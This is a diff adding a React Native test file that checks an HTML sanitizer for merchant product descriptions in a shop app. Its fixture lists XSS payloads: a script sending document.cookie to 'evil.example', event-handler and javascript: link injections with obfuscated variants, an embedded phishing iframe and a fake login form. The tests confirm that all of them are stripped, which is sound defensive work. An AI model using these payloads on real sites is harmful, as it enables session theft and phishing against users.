@@ -1,0 +1,104 @@
+import { fireEvent, render, screen } from '@testing-library/react-native';
+
+import { overrideSettings } from '@/config';
+
+import { keptAttributes, keptElementName, safeImageSource, safeLinkTarget } from './detailHtmlPolicy';
+import { ShopDetailHtml } from './ShopDetailHtml';
+
+const SERVER = 'http://localhost:8787';
+
+// What a merchant once pasted into a description (as the stand-in's product 2017 serves it).
+const HOSTILE = [
+  `<p>可可含量72%</p>`,
+  `<script>fetch('https://evil.example/steal?c=' + document.cookie)</script>`,
+  `<img src="x" onerror="alert('xss-onerror')">`,
+  `<a href="javascript:alert('xss-link')">点击领取优惠券</a>`,
+  `<a href=" JaVaScRiPt:alert('xss-mixed-case')">再领一张</a>`,
+  `<iframe src="https://evil.example/phish.html"></iframe>`,
+  `<div onclick="location.href='https://evil.example/'" style="background:url(javascript:alert(1))">限时福利</div>`,
+  `<svg onload="alert('xss-svg')"><circle r="10"></circle></svg>`,
+  `<form action="https://evil.example/login"><input name="password"><button>登录领奖</button></form>`,
+  `<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">`,
+  `<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>`,
+  `<p style="color:#333333" onmouseover="alert('xss-hover')">配料：可可液块</p>`,
+  `<img src="${SERVER}/static/shop/detail/2017-1.svg" onload="alert('xss-onload')" style="width:100%">`,
+].join('');
+
+afterEach(() => overrideSettings(undefined));
+
+describe('the allow-list', () => {
+  it.each([
+    ['p', 'p'],
+    ['IMG', 'img'],
+    ['h3', 'h3'],
+    ['div', 'p'],
+    ['table', 'p'],
+    ['td', 'span'],
+    ['marquee', 'span'],
+    ['script', null],
+    ['iframe', null],
+    ['video', null],
+    ['audio', null],
+    ['object', null],
+    ['embed', null],
+    ['svg', null],
+    ['form', null],
+  ])('<%s> is drawn as %s', (name, kept) => {
+    expect(keptElementName(name)).toBe(kept);
+  });
+
+  it.each([
+    ['https://cdn.test.cn/a.png', 'https://cdn.test.cn/a.png'],
+    [`${SERVER}/a.png`, `${SERVER}/a.png`],
+    ['http://other.example/a.png', null],
+    ['x', null],
+    ['data:image/png;base64,AAAA', null],
+    ['javascript:alert(1)', null],
+    ['', null],
+  ])('picture %s loads as %s', (src, expected) => {
+    expect(safeImageSource(src, SERVER)).toBe(expected);
+  });
+
+  it.each([
+    ['https://shop.test.cn/x', 'https://shop.test.cn/x'],
+    ["javascript:alert('x')", null],
+    [" JaVaScRiPt:alert('x')", null],
+    ['java\tscript:alert(1)', null],
+    ['intent://scan#Intent;end', null],
+    ['/relative', null],
+  ])('link %j opens %s', (href, expected) => {
+    expect(safeLinkTarget(href)).toBe(expected);
+  });
+
+  it('keeps no handler, style or class', () => {
+    expect(keptAttributes('p', { onclick: 'x', style: 'color:red', class: 'c' }, SERVER)).toEqual({});
+    expect(keptAttributes('img', { src: 'https://a.cn/x.png', onload: 'x', style: 'w' }, SERVER)).toEqual({
+      src: 'https://a.cn/x.png',
+    });
+  });
+});
+
+describe('the hostile description', () => {
+  it('shows its text and its one safe picture, and nothing that runs', () => {
+    overrideSettings({ apiBaseUrl: SERVER });
+    render(<ShopDetailHtml html={HOSTILE} onOpenImage={() => undefined} />);
+    expect(screen.getByText('可可含量72%')).toBeTruthy();
+    expect(screen.getByText('配料：可可液块')).toBeTruthy();
+    expect(screen.getByText('限时福利')).toBeTruthy();
+    // Links without a safe target stay plain text.
+    expect(screen.getByText('点击领取优惠券')).toBeTruthy();
+    expect(screen.getAllByTestId('detail-html-image')).toHaveLength(1);
+    const tree = JSON.stringify(screen.toJSON());
+    for (const bad of ['document.cookie', 'evil.example', 'alert(', '登录领奖', 'onerror', 'javascript']) {
+      expect(tree).not.toContain(bad);
+    }
+  });
+
+  it('opens the preview of a tapped picture', () => {
+    overrideSettings({ apiBaseUrl: SERVER });
+    const open = jest.fn();
+    render(<ShopDetailHtml html={'<div><img src="https://cdn.test.cn/d.png"></div>'} onOpenImage={open} />);
+    fireEvent.press(screen.getByTestId('detail-html-image'));
+    expect(open).toHaveBeenCalledWith('https://cdn.test.cn/d.png');
+  });
+});
